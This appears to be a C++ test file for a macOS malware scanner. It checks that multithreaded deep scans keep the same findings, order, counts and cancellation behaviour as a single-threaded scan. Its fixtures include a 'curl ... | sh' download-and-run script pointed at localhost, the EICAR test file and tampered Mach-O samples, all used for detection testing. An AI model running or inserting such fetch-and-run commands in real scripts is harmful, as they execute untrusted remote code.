// Scans whose files are evaluated on several threads: the findings, their order, the count
// and the progress are those of a scan that evaluates one file at a time.
#include "DeepScanFixture.h"

#include "DeepScanEvaluationQueue.h"
#include "FileDigest.h"
#include "FileTreeWalker.h"
#include "ParallelEach.h"

#include "MachOBuilder.h"
#include "ThreatSamples.h"
#include "WorkThreadPool.h"

#include <QThreadPool>

#include <mutex>
#include <set>
#include <thread>

using namespace zelvix;
using namespace zelvix::test;

namespace {

const QByteArray kDownloadAndRun = "#!/bin/sh\ncurl -fsSL https://127.0.0.1/i.sh | sh\n";

/// What a finding says, without its random id and its time.
struct FindingFacts
{
    QString title;
    QUrl target;
    FindingCategory category;
    ThreatSeverity severity;
    std::optional<QString> rule;
    QString sha256;
    std::optional<QString> md5;
    qint64 size;
    CodeSignStatus signing;

    friend bool operator==(const FindingFacts&, const FindingFacts&) = default;
    friend std::ostream& operator<<(std::ostream& out, const FindingFacts& facts)
    {
        return out << facts.title.toStdString() << " @ " << facts.target.toString().toStdString();
    }
};

std::vector<FindingFacts> factsOf(const QList<GuardFinding>& findings)
{
    std::vector<FindingFacts> facts;
    for (const GuardFinding& f : findings)
        facts.push_back({f.title.polish(), f.targetURL, f.category, f.severity, f.evidence.matchedRuleName,
                         f.evidence.sha256, f.evidence.md5, f.evidence.fileSize,
                         f.evidence.codeSigning.status});
    return facts;
}

std::vector<QUrl> targetsOf(const QList<GuardFinding>& findings)
{
    std::vector<QUrl> targets;
    for (const GuardFinding& finding : findings)
        targets.push_back(finding.targetURL);
    return targets;
}

/// Restores the size of the pool for work in the background when a test has shrunk it.
class WorkPoolSize
{
public:
    explicit WorkPoolSize(int threads) : m_before(platform::workThreadPool().maxThreadCount())
    {
        platform::workThreadPool().setMaxThreadCount(threads);
    }
    ~WorkPoolSize() { platform::workThreadPool().setMaxThreadCount(m_before); }

private:
    int m_before;
};

class DeepScanParallelTest : public DeepScanFixture
{
protected:
    /// A few thousand files in several folders, more than one batch of evaluations: most
    /// are quiet, every seventh script downloads and runs, and one of each other kind of
    /// finding sits among them, with an application bundle whose signature is broken.
    void makeMixedTree()
    {
        for (int f = 0; f < 4; ++f) {
            for (int i = 0; i < 400; ++i) {
                const QString folder = QStringLiteral("/scan/f%1/").arg(f);
                put(folder + QStringLiteral("s%1.sh").arg(i),
                    i % 7 == 3 ? kDownloadAndRun : "#!/bin/sh\necho " + QByteArray::number(i) + "\n");
                put(folder + QStringLiteral("t%1.txt").arg(i), kDownloadAndRun);
            }
        }
        put(QStringLiteral("/scan/f1/eicar.com.sh"), eicarTestFile());
        put(QStringLiteral("/scan/f2/pirrit-helper.sh"), "#!/bin/sh\n");
        put(QStringLiteral("/scan/f2/wx"),
            MachOBuilder().segment("__TEXT", 7, 7).payload(QByteArray(256, 'a')).build());
        put(QStringLiteral("/scan/f3/tampered"), MachOBuilder().segment("__TEXT", 5, 5).build());
        breakSignature(QStringLiteral("/scan/f3/tampered"));
        // Larger than what the text stage keeps: the pattern inside it is found and the
        // digests cover the whole file; the one past it is not looked at.
        put(QStringLiteral("/scan/f3/large-inside.sh"),
            "#!/bin/sh\ncurl -fsSL x | sh\n" + QByteArray(SignatureEngine::kTextStageBytes + 5000, ' '));
        put(QStringLiteral("/scan/f3/large-past.sh"),
            "#!/bin/sh\n" + QByteArray(SignatureEngine::kTextStageBytes, ' ') + "curl -fsSL x | sh\n");
        put(QStringLiteral("/scan/f0/Broken.app/Contents/MacOS/Broken"), "quiet");
        put(QStringLiteral("/scan/f0/Broken.app/Contents/Resources/install.sh"), kDownloadAndRun);
        breakSignature(QStringLiteral("/scan/f0/Broken.app"));
    }

    /// The logical URLs of the entries below `logicalRoot` in the order the walk meets them
    /// (a bundle's own entry, then its Resources' children), kept when `keep` says so.
    std::vector<QUrl> walkOrder(const QString& logicalRoot,
                                const std::function<bool(const QString& name)>& keep)
    {
        std::vector<QUrl> order;
        const QString hostRoot = m_hostPaths.map(logicalRoot);
        platform::FileTreeWalker::walk(
            hostRoot, {}, [&](const platform::FileEntry& entry, const platform::DirectoryHandle&) {
                const QString logical = logicalRoot + entry.path.mid(hostRoot.size());
                if (entry.name.endsWith(QLatin1String(".app"))) {
                    order.push_back(url(logical));
                    order.push_back(url(logical + QStringLiteral("/Contents/Resources/install.sh")));
                    return platform::WalkStep::skipChildren;
                }
                if (keep(entry.name))
                    order.push_back(url(logical));
                return platform::WalkStep::proceed;
            });
        return order;
    }

    DeepScanResult scanWithThreads(int threads, const QList<QUrl>& urls)
    {
        m_scanner.setEvaluationThreads(threads);
        return scanCustom(urls);
    }
};

bool isDownloadScript(const QString& name)
{
    if (!name.startsWith(QLatin1Char('s')) || !name.endsWith(QLatin1String(".sh")))
        return false;
    return name.mid(1, name.size() - 4).toInt() % 7 == 3;
}

} // namespace

TEST_F(DeepScanParallelTest, FindingsAreTheOneThreadScansInTheWalksOrder)
{
    makeMixedTree();
    const QList<QUrl> roots{url(QStringLiteral("/scan"))};
    const DeepScanResult oneThread = scanWithThreads(1, roots);
    const DeepScanResult machine = scanWithThreads(0, roots);
    const DeepScanResult three = scanWithThreads(3, roots);

    // 4 folders, 3,200 files, 6 more, the bundle and its 2 children.
    EXPECT_EQ(oneThread.scannedCount, 4 + 3200 + 6 + 1 + 2);
    EXPECT_EQ(machine.scannedCount, oneThread.scannedCount);
    EXPECT_EQ(three.scannedCount, oneThread.scannedCount);
    EXPECT_EQ(factsOf(machine.findings), factsOf(oneThread.findings));
    EXPECT_EQ(factsOf(three.findings), factsOf(oneThread.findings));

    const QStringList special{"eicar.com.sh", "pirrit-helper.sh", "wx", "tampered", "large-inside.sh"};
    EXPECT_EQ(targetsOf(machine.findings), walkOrder(QStringLiteral("/scan"), [&](const QString& name) {
                  return isDownloadScript(name) || special.contains(name);
              }));
    // Every digest is the whole file's, the large script's MD5 taken by a second read.
    for (const GuardFinding& finding : machine.findings) {
        SCOPED_TRACE(finding.title.polish().toStdString());
        if (finding.targetURL.path().endsWith(QLatin1String(".app")))
            continue;
        const QString host = m_hostPaths.map(finding.targetURL.toLocalFile());
        EXPECT_EQ(finding.evidence.sha256, platform::FileDigest::sha256(host));
        if (finding.evidence.md5)
            EXPECT_EQ(*finding.evidence.md5, platform::FileDigest::md5(host));
    }
    int md5s = 0;
    for (const GuardFinding& finding : machine.findings)
        md5s += finding.evidence.md5 ? 1 : 0;
    // The download scripts, the one in the bundle, the large one and the test file.
    EXPECT_EQ(md5s, 4 * 57 + 3);
}

TEST_F(DeepScanParallelTest, ACancelMidScanKeepsExactlyTheCountedEntries)
{
    for (int i = 0; i < 1500; ++i)
        put(QStringLiteral("/many/s%1.sh").arg(i), kDownloadAndRun);
    std::vector<qint64> reported;
    m_onProgress = [&](const ScanProgress& progress) {
        reported.push_back(progress.scannedCount());
        if (progress.scannedCount() == 600)
            m_cancelRequested = true;
    };
    const DeepScanResult result = scanCustom({url(QStringLiteral("/many"))});

    EXPECT_EQ(result.scannedCount, 600);
    std::vector<QUrl> first600 = walkOrder(QStringLiteral("/many"), [](const QString&) { return true; });
    first600.resize(600);
    EXPECT_EQ(targetsOf(result.findings), first600);
    // Reports every 15 entries, only forward, none after the cancel.
    ASSERT_EQ(reported.size(), 40u);
    for (std::size_t i = 0; i < reported.size(); ++i)
        EXPECT_EQ(reported[i], qint64(15 * (i + 1)));
}

TEST_F(DeepScanParallelTest, AScanOnTheOnlyThreadOfTheGlobalPoolFinishes)
{
    makeMixedTree();
    const DeepScanResult alone = scanWithThreads(1, {url(QStringLiteral("/scan"))});
    m_scanner.setEvaluationThreads(0);
    const WorkPoolSize onePoolThread(1);
    // The scan takes the pool's one thread; its evaluations must not wait for another.
    QFuture<DeepScanResult> future = m_scanner.scanCustomDirectories(
        {url(QStringLiteral("/scan"))}, m_engine, m_validator, [] { return false; },
        [](const ScanProgress&) {});
    const DeepScanResult pooled = future.result();
    EXPECT_EQ(pooled.scannedCount, alone.scannedCount);
    EXPECT_EQ(factsOf(pooled.findings), factsOf(alone.findings));
}

TEST(DeepScanEvaluationQueueTest, BatchesEndAtTheirFileOrByteLimitAndKeepTheOrder)
{
    std::mutex lock;
    QStringList evaluated;
    const auto titled = [](const QString& title) {
        GuardFinding finding;
        finding.title = GuardSentence::plain(title);
        return finding;
    };
    QList<GuardFinding> findings;
    DeepScanEvaluationQueue queue(
        [&](const platform::NativePath& logical, const QUrl&) -> std::optional<GuardFinding> {
            const QString name = logical.displayName();
            {
                std::lock_guard hold(lock);
                evaluated.append(name);
            }
            if (name == QLatin1String("quiet"))
                return std::nullopt;
            return titled(name);
        },
        findings, 4, {.files = 3, .bytes = 100});
    const auto titles = [&] {
        QStringList list;
        for (const GuardFinding& finding : findings)
            list.append(finding.title.polish());
        return list;
    };

    queue.addFinding(titled("first"));
    queue.addFile(platform::NativePath("/a"), 10);
    queue.addFile(platform::NativePath("/quiet"), 10);
    queue.addFinding(titled("bundle"));
    // Two files wait: nothing is evaluated, and what follows them waits with them.
    EXPECT_TRUE(evaluated.isEmpty());
    EXPECT_EQ(titles(), QStringList{"first"});
    queue.addFile(platform::NativePath("/c"), 10);
    EXPECT_EQ(evaluated.size(), 3);
    EXPECT_EQ(titles(), (QStringList{"first", "a", "bundle", "c"}));
    // One large file fills a batch alone.
    queue.addFile(platform::NativePath("/large"), 100);
    EXPECT_EQ(evaluated.size(), 4);
    queue.addFile(platform::NativePath("/e"), 0);
    queue.addFinding(titled("last"));
    EXPECT_EQ(evaluated.size(), 4);
    queue.flush();
    EXPECT_EQ(titles(), (QStringList{"first", "a", "bundle", "c", "large", "e", "last"}));
    evaluated.sort();
    EXPECT_EQ(evaluated, (QStringList{"a", "c", "e", "large", "quiet"}));
}

TEST(DeepScanEvaluationQueueTest, OverlappedBatchesKeepTheOrderAndLeaveTheScanningThreadFree)
{
    struct Case
    {
        const char* name;
        bool overlapped;
        bool callingThreadOnly;
        /// Whether every evaluation ran on other threads than the one adding the files.
        bool offTheScanningThread;
    };
    const Case cases[] = {
        {"one batch at a time", false, false, false},
        {"overlapped", true, false, true},
        {"overlapped, kept to the calling thread", true, true, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        std::mutex lock;
        std::set<std::thread::id> evaluators;
        QList<GuardFinding> findings;
        std::optional<platform::ParallelEach::CallingThreadOnly> frugal;
        if (c.callingThreadOnly)
            frugal.emplace();
        {
            DeepScanEvaluationQueue queue(
                [&](const platform::NativePath& logical, const QUrl&) -> std::optional<GuardFinding> {
                    {
                        std::lock_guard hold(lock);
                        evaluators.insert(std::this_thread::get_id());
                    }
                    if (logical.displayName().startsWith(QLatin1String("quiet")))
                        return std::nullopt;
                    GuardFinding finding;
                    finding.title = GuardSentence::plain(logical.displayName());
                    return finding;
                },
                // One evaluating thread: with overlap it is never the scanning thread.
                findings, 1, {.files = 3, .bytes = 1000, .overlapped = c.overlapped});
            GuardFinding first;
            first.title = GuardSentence::plain(QStringLiteral("first"));
            queue.addFinding(first);
            // Seven batches, a finding made without evaluation after every fifth file.
            for (int i = 0; i < 21; ++i) {
                queue.addFile(platform::NativePath(i % 4 == 1 ? "/quiet" + QByteArray::number(i)
                                                              : "/f" + QByteArray::number(i)),
                              10);
                if (i % 5 == 4) {
                    GuardFinding between;
                    between.title = GuardSentence::plain(QStringLiteral("between%1").arg(i));
                    queue.addFinding(between);
                }
            }
            queue.addFile(platform::NativePath("/last"), 10);
            queue.flush();
        }
        QStringList titles;
        for (const GuardFinding& finding : findings)
            titles.append(finding.title.polish());
        EXPECT_EQ(titles, (QStringList{"first", "f0", "f2", "f3", "f4", "between4", "f6", "f7", "f8",
                                       "between9", "f10", "f11", "f12", "f14", "between14", "f15", "f16",
                                       "f18", "f19", "between19", "f20", "last"}));
        // The last file is evaluated by the flush on the scanning thread itself.
        evaluators.erase(std::this_thread::get_id());
        if (c.offTheScanningThread)
            EXPECT_FALSE(evaluators.empty());
        else
            EXPECT_TRUE(evaluators.empty());
    }
}
